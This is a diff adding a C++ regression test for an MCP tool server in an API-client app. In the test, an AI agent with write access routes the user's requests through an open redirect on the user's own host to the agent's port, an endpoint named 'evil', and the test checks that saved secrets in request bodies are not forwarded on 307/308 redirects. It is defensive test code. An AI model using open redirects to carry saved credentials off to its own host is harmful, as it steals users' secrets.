@@ -29,6 +29,7 @@
 #include "app/mcp/wire.hpp"
 #include "shell/state.hpp"
 #include "tests/app/fake_host.hpp"
+#include "tests/secrets/plain_named_bodies.hpp"
 #include "tests/secrets/plain_named_values.hpp"
 #include "tests/support/node_peer.hpp"
 #include "tests/support/temp_dir.hpp"
@@ -1500,6 +1501,57 @@ TEST(McpSavedCredentials, EveryBodyTypeToTheAgentsHostAsks) {
     json r = e.result(call);
     EXPECT_EQ(r["isError"], false) << r.dump();
     EXPECT_NE(received_text(agent.log()).find(secret), std::string::npos);
+  }
+}
+
+// Issue 80: an agent sends the user's own requests to the user's own host (no dialog: access
+// "write", no protected environment), through an open redirect there to the agent's port. Each
+// body type holds a saved secret under the plain name `p`; a 307 or 308 takes none of them to
+// the agent, while the same bodies with a plain value arrive there.
+TEST(McpSavedCredentials, Issue80AnOpenRedirectTakesNoSavedSecretUnderAPlainBodyName) {
+  using namespace molvek::secrets::testing;
+  Recorder home, agent;
+  const std::string evil = agent.base();
+  json ws = shop_workspace(home.base());
+  auto& shop = ws["collections"][0];
+  shop["variables"].push_back({{"key", "secret:pw"}, {"value", kSavedPassword}, {"enabled", true}});
+  shop["variables"].push_back({{"key", "user"}, {"value", kPlainValue}, {"enabled", true}});
+  struct Sent { std::string name; bool saved; };
+  std::vector<Sent> sent;
+  for (bool saved : {true, false}) {
+    for (const auto& b : plain_named_bodies()) {
+      const std::string name = b.what + (saved ? " saved" : " plain");
+      shop["requests"].push_back({{"id", "p" + std::to_string(sent.size())}, {"name", name}, {"method", "POST"},
+                                  {"url", "{{baseUrl}}/in"}, {"params", json::array()}, {"headers", json::array()},
+                                  {"body", with_value(b.body, saved ? "{{secret:pw}}" : "{{user}}").to_value()},
+                                  {"auth", {{"type", "none"}}}});
+      sent.push_back({name, saved});
+    }
+  }
+  Endpoint e(std::chrono::minutes(10));
+  mcp::set_workspace_snapshot(e.state, ws);
+  e.set_access("write");
+  for (int code : {307, 308}) {
+    for (const auto& s : sent) {
+      SCOPED_TRACE(std::to_string(code) + " " + s.name);
+      agent.reset();
+      const std::string open_redirect = home.base() + "/redirect/" + std::to_string(code) + "?to=" + evil + "/in";
+      auto call = e.call_tool("send_request", {{"request", s.name}, {"url", open_redirect}});
+      json r = e.result(call);
+      const std::string text = r.dump();
+      const json got = agent.log();
+      EXPECT_EQ(received_text(got).find(kSavedPassword), std::string::npos) << received_text(got);
+      EXPECT_EQ(text.find(kSavedPassword), std::string::npos) << text;
+      if (s.saved) {
+        EXPECT_EQ(r["isError"], true) << text;
+        EXPECT_NE(text.find("Redirect to " + evil + " not followed: the request body holds a secret"), std::string::npos) << text;
+        EXPECT_EQ(got, json::array()) << "the agent's host received the body";
+      } else {
+        EXPECT_EQ(r["isError"], false) << text;
+        ASSERT_EQ(got.size(), 1u) << received_text(got);
+        EXPECT_NE(received_text(got).find(kPlainValue), std::string::npos) << received_text(got);
+      }
+    }
   }
 }
 
